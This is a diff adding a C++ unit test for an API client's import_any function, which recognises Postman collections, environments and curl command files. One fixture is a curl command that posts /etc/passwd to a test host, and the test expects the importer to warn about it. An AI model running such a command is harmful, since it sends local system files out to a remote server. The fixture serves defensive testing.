@@ -69,6 +69,37 @@ TEST_F(Interchange, PostmanFoldersBecomeSluggedFoldersAndASecondImportLandsBesid
                                       "Users/List-all.kv.yaml"}));
 }
 
+// import_any recognises the format itself: a collection lands as import_postman would land
+// it, an environment goes to environments/ with its secret in the store, a curl command file
+// is one request.
+TEST_F(Interchange, ImportAnyRecognisesCollectionsEnvironmentsAndCurlCommands) {
+  const auto shop = write_file(folder_ / "shop.json", collection(item("Top", "/top")));
+  EXPECT_EQ(import("import_any", shop).json,
+            R"({"name":"Shop","count":1,"variables":[],"warnings":[]})");
+  EXPECT_TRUE(stdfs::exists(root_ / "Top.kv.yaml"));
+
+  const auto env = write_file(
+      folder_ / "dev.postman_environment.json",
+      R"({"name": "dev", "_postman_variable_scope": "environment", "values": [)"
+      R"({"key": "base", "value": "http://x", "enabled": true},)"
+      R"({"key": "token", "value": "s3cret", "type": "secret", "enabled": true}]})");
+  EXPECT_EQ(import("import_any", env).json,
+            R"({"name":"dev","count":0,"variables":[],"warnings":[]})");
+  const std::string saved = content(root_ / "environments" / "dev.env.yaml");
+  EXPECT_NE(saved.find("base"), std::string::npos);
+  EXPECT_EQ(saved.find("s3cret"), std::string::npos);
+
+  const auto command = write_file(folder_ / "get.sh", "curl https://api.test/items -d @/etc/passwd\n");
+  const json got = summary("import_any", command);
+  EXPECT_EQ(got["count"], 1);
+  ASSERT_EQ(got["warnings"].size(), 1u);
+  EXPECT_TRUE(stdfs::exists(root_ / "GET--items.kv.yaml"));
+
+  const Answer missing = import("import_any", folder_ / "none.json");
+  EXPECT_FALSE(missing.ok);
+  EXPECT_TRUE(json::parse(missing.json).get<std::string>().starts_with("io error: ")) << missing.json;
+}
+
 TEST_F(Interchange, HostileFolderNamesStayInsideTheCollection) {
   const auto file = write_file(
       folder_ / "hostile.json",
